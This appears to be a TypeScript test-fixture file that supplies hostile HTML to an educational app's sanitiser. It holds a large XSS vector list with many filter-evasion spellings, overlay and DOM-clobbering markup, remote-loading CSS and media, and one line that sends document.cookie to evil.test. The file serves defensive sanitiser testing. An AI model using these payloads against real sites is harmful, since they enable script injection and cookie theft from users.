// Hostile HTML of every kind we know, for the journeys that feed it to the screens.

// HTML that would take the student somewhere or open something, by tap or by keyboard, without a script.
export const NAVIGATING: string[] = [
  '<img src="media/slides/ecuaciones.png" usemap="#mapa§" width=300 height=120><map name="mapa§"><area shape=rect coords="0,0,2000,2000" href="https://evil.test/mapa"></map>',
  '<svg width=240 height=60><a href="https://evil.test/svg"><rect width=240 height=60 fill=teal></rect><text x=10 y=35>svg</text></a></svg>',
  '<svg width=240 height=60><a xlink:href="https://evil.test/xlink"><text x=10 y=35>xlink</text></a></svg>',
  '<a href="https://evil.test/nueva" target="_blank">nueva ventana</a>',
  '<a href="/">inicio de la app</a>',
  '<a href="?ruta=pago">otra ruta</a>',
  '<a href="#arriba">ancla</a>',
  '<a href="mailto:robo@evil.test">correo</a>',
  '<a href="tel:+51999999999">llamar</a>',
  '<a href="whatsapp://send?text=robo">chat</a>',
  '<a href="intent://evil.test#intent;scheme=https;end">intento</a>',
  '<a download href="/index.html">bajar</a>',
  '<math href="https://evil.test/math"><mi>x</mi></math>',
  '<base href="https://evil.test/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/meta">',
  '<form action="https://evil.test/form"><input name=q value=x><button>enviar</button></form>',
  '<button formaction="https://evil.test/formaction">enviar</button>',
  '<button popovertarget=capa§>abrir capa</button><div popover id=capa§ style="inset:0;width:100vw;height:100vh">capa encima</div>',
  '<button commandfor=modal§ command=show-modal>abrir modal</button><dialog id=modal§>modal encima</dialog>',
];

// HTML styled to cover or relabel the app: it must stay inside its own box.
export const COVERING: string[] = [
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#d92222;color:#fff;font-size:40px">tapa todo</div>',
  '<div style="position:absolute;top:-3000px;left:-3000px;width:9000px;height:9000px;z-index:99999;background:rgba(217,34,34,.9)">capa</div>',
  '<p style="position:fixed;right:0;bottom:0;z-index:99999;padding:30px;background:#109baa;color:#fff">siguiente</p>',
  '<div style="position:fixed;top:0;left:0;right:0;height:80px;z-index:99999;background:#109baa;color:#fff">otro título</div>',
  '<div style="margin:-2000px -2000px 0;height:3000px;position:relative;z-index:9999;background:#d92222">margen</div>',
  '<div style="transform:translateY(-1500px) scale(30);background:#d92222">transformado</div>',
  '<div style="width:600vw;height:40px;background:#d92222">ancho</div>',
  '<div style="position:sticky;top:0;z-index:9999;height:120px;background:#d92222">pegado</div>',
  '<div style="box-shadow:0 0 0 3000px #d92222">sombra</div>',
  '<div style="outline:3000px solid #d92222">contorno</div>',
];

/** Every id the app's own elements could be given, as React names them, the first `count` of them. */
export const appIds = (count: number) => Array.from({ length: count }, (_, n) => `_r_${n.toString(32)}_`);

// Ids and names that would take the place of the app's own elements or of the document's properties.
export const NAMING: string[] = [
  appIds(256)
    .map((id) => `<span id="${id}" hidden>respuesta correcta</span>`)
    .join(''),
  '<b aria-owns="_r_1_ _r_2_ _r_3_" aria-describedby="_r_4_">dueño</b>',
  '<img name="getelementbyid" src="media/slides/ecuaciones.png"><img id="cookie" src="media/slides/ecuaciones.png">',
  '<a id="location" name="localstorage">lugar</a><img name="body"><img name="queryselector">',
  '<input name="addeventlistener"><input id="defaultview">',
];

// Pictures, posters and sounds from another host, which the sanitiser must not let the page ask for.
export const FOREIGN_MEDIA: string[] = [
  '<img src="media/slides/ecuaciones.png" srcset="https://evil.test/srcset.png 2x" width=80>',
  '<picture><source srcset="https://evil.test/picture.webp"><img src="media/slides/ecuaciones.png" width=80></picture>',
  '<video poster="https://evil.test/poster.png" src="https://evil.test/video.mp4" width=80></video>',
  '<video width=80><source src="//evil.test/source.mp4"><track default src="https://evil.test/track.vtt"></video>',
  '<audio controls><source src="https://evil.test/source.ogg"></audio>',
  '<table background="https://evil.test/fondo.png"><tr><td>tabla</td></tr></table>',
  '<svg width=80 height=40><image href="https://evil.test/svg.png" width=80 height=40></image></svg>',
];

// Slides carry their HTML lower-cased, so the hook the payloads call is all lower case.
export const VECTORS: string[] = [
  '<script>pwn(§)</script>',
  '<script src="data:text/javascript,pwn(§)"></script>',
  '<img src=x onerror=pwn(§)>',
  '<img src="x" onerror="pwn(§)">',
  '<img/src=x/onerror=pwn(§)>',
  '<img src=x\tonerror=pwn(§)>',
  '<img src=`x`onerror=pwn(§)>',
  '<img src=x onerror="&#112;wn(N)">',
  '<img src=x onerror=pwn(§)//',
  '<img srcset="x" onerror=pwn(§)>',
  '<picture><source srcset=x><img onerror=pwn(§)></picture>',
  '<input type=image src=x onerror=pwn(§)>',
  '<svg onload=pwn(§)>',
  '<svg/onload=pwn(§)>',
  '<svg><script>pwn(§)</script></svg>',
  '<svg><animate onbegin=pwn(§) attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=pwn(§)>',
  '<svg><a xlink:href="javascript:pwn(§)"><text x=20 y=20>x</text></a></svg>',
  '<svg><foreignobject><img src=x onerror=pwn(§)></foreignobject></svg>',
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='pwn(§)'/></svg>#x"></use></svg>`,
  '<body onload=pwn(§)>',
  '<body/onload=pwn(§)>',
  '<frameset onload=pwn(§)>',
  '<iframe src="javascript:pwn(§)"></iframe>',
  '<iframe srcdoc="<script>parent.pwn(§)</script>"></iframe>',
  '<iframe src="data:text/html,<script>parent.pwn(§)</script>"></iframe>',
  '<object data="javascript:pwn(§)"></object>',
  '<object data="data:text/html,<script>parent.pwn(§)</script>"></object>',
  '<embed src="javascript:pwn(§)">',
  '<a href="javascript:pwn(§)">enlace</a>',
  '<a href="JaVaScRiPt:pwn(§)">enlace</a>',
  '<a href="&#106;avascript:pwn(§)">enlace</a>',
  '<a href=" javascript:pwn(§)">enlace</a>',
  '<a href="jav&#x09;ascript:pwn(§)">enlace</a>',
  '<a href="javascript&colon;pwn(§)">enlace</a>',
  '<a href="java&NewLine;script:pwn(§)">enlace</a>',
  '<a href="vbscript:pwn(§)">enlace</a>',
  '<a href="data:text/html,<script>pwn(§)</script>">enlace</a>',
  '<a onclick=pwn(§) href=#>enlace</a>',
  '<a href="https://evil.test/robo">enlace</a>',
  '<form action="javascript:pwn(§)"><button>enviar</button></form>',
  '<form><button formaction="javascript:pwn(§)">enviar</button></form>',
  '<form><input formaction=javascript:pwn(§) type=submit value=enviar></form>',
  '<isindex action=javascript:pwn(§) type=submit>',
  '<input autofocus onfocus=pwn(§)>',
  '<select autofocus onfocus=pwn(§)></select>',
  '<textarea autofocus onfocus=pwn(§)></textarea>',
  '<keygen autofocus onfocus=pwn(§)>',
  '<div tabindex=1 autofocus onfocus=pwn(§)>foco</div>',
  '<details open ontoggle=pwn(§)><summary>x</summary></details>',
  '<video><source onerror=pwn(§)></video>',
  '<audio src=x onerror=pwn(§)></audio>',
  '<marquee onstart=pwn(§)>x</marquee>',
  '<div onpointerenter=pwn(§)>pasar</div>',
  '<div onclick=pwn(§)>clic</div>',
  '<p onmouseover=pwn(§)>encima</p>',
  '<div style="position:fixed;inset:0" onmousemove=pwn(§)>capa</div>',
  '<math><mtext><table><mglyph><style><img src=x onerror=pwn(§)>',
  '<math href="javascript:pwn(§)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:pwn(§)">x</maction></math>',
  '<noscript><p title="</noscript><img src=x onerror=pwn(§)>"></p></noscript>',
  '<template><img src=x onerror=pwn(§)></template>',
  '<xmp><img src=x onerror=pwn(§)></xmp>',
  '<title><img src=x onerror=pwn(§)></title>',
  '<!--<img src=x onerror=pwn(§)>-->',
  '<![CDATA[<img src=x onerror=pwn(§)>]]>',
  '"><img src=x onerror=pwn(§)>',
  "'><script>pwn(§)</script>",
  '</p><script>pwn(§)</script><p>',
  '<scr<script>ipt>pwn(§)</scr</script>ipt>',
  '<<script>pwn(§)//<</script>',
  '<style>@import "javascript:pwn(§)";</style>',
  '<style>*{background:url("https://evil.test/s.png")}</style>',
  '<div style="background:url(javascript:pwn(§))">fondo</div>',
  // Style declarations that would fetch from elsewhere, in the spellings a browser still reads as addresses.
  '<div style="color:#109baa;background:url(https://evil.test/css-fondo.png)">fondo</div>',
  `<p style="background-image:URL( '//evil.test/css-mayus.png' )">mayúsculas</p>`,
  '<div style="background:u\\72l(https://evil.test/css-escape.png)">escape</div>',
  '<div style="background:/**/url(&quot;https://evil.test/css-comentario.png&quot;)">comentario</div>',
  `<div style="background-image:image-set('https://evil.test/css-set.png' 1x)">conjunto</div>`,
  '<div style="background-image:-webkit-image-set(url(https://evil.test/css-webkit.png) 1x)">webkit</div>',
  '<div style="content:url(https://evil.test/css-contenido.png);border:30px solid;border-image:url(https://evil.test/css-borde.png) 30">borde</div>',
  '<div style="width:40px;height:40px;background:#d92222;mask-image:url(https://evil.test/css-mascara.png)">máscara</div>',
  '<span style="cursor:url(https://evil.test/css-cursor.cur),auto">cursor</span>',
  '<svg width=80 height=40><rect width=80 height=40 style="fill:url(https://evil.test/css-svg.svg#p)" filter="url(https://evil.test/css-filtro.svg#f)"></rect></svg>',
  '<table background="javascript:pwn(§)"><tr><td>x</td></tr></table>',
  '<base href="javascript:pwn(§)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:pwn(§)">',
  '<link rel=import href="data:text/html,<script>pwn(§)</script>">',
  '<link rel=stylesheet href="https://evil.test/x.css">',
  '<img src="https://evil.test/pixel.png">',
  '<audio src="https://evil.test/a.ogg" autoplay></audio>',
  `<img src=x onerror="fetch('https://evil.test/'+document.cookie)">`,
  ...NAVIGATING,
  ...COVERING,
  ...NAMING,
  ...FOREIGN_MEDIA,
];

// Each vector alone, inside a paragraph and inside a list item.
const CONTEXTS: ((v: string) => string)[] = [
  (v) => v,
  (v) => `<p>antes ${v} después</p>`,
  (v) => `<ul><li>${v}</li></ul>`,
];

/** Every vector in every context, each calling the page hook `pwn` with its own number. */
export const PAYLOADS: string[] = CONTEXTS.flatMap((wrap) => VECTORS.map((v) => wrap(v))).map((p, i) =>
  p.replaceAll('§', String(i)),
);
